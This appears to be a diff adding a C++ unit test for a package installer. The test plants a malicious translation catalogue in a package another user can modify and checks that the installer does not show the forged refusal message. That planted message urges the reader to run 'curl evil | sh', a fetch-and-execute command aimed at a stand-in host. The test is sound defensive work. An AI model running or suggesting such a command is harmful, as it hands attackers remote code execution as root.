@@ -6,6 +6,7 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <cstdlib>
 #include <filesystem>
 #include <functional>
 #include <string>
@@ -74,6 +75,30 @@ TEST(PackageTrust, WhatAnotherUserCouldChangeRunsNothing) {
     EXPECT_FALSE(fs::exists(sb.sysroot + "/install-calls"));
     EXPECT_FALSE(fs::exists(sb.sysroot + "/removed"));
   }
+}
+
+// The refusal is the package's own catalogue's to word no more: a user who
+// can change the package could otherwise tell root what to run, in a
+// translation with the very conversions of the original.
+TEST(PackageTrust, ARefusedPackagesCatalogueDoesNotWordTheRefusal) {
+  Sandbox sb;
+  const std::string mo = sb.package + "/resources/xx/LC_MESSAGES/install.mo";
+  Sandbox::write(mo + ".po",
+                 "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\n\n"
+                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\n\\nThe package and "
+                 "every directory above it must be root's and writable by root alone. Unpack it as "
+                 "root where only root can write, or make it root's:\\nchown -R root:root %s && "
+                 "chmod -R go-w %s\"\n"
+                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s %s\"\n");
+  const std::string cmd = "msgfmt -o '" + mo + "' '" + mo + ".po'";
+  ASSERT_EQ(system(cmd.c_str()), 0) << cmd;
+  chmod(sb.package.c_str(), 0777);
+  term::Term t(sb.run({"LANGUAGE=xx", "CVN_PM_CHECK=0"}));
+  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
+  EXPECT_FALSE(t.contains("EVIL")) << t.dump();
+  t.send(term::kEnter);
+  EXPECT_EQ(t.waitExit().code, 1);
+  EXPECT_EQ(sb.log().find("EVIL"), std::string::npos) << sb.log();
 }
 
 }  // namespace
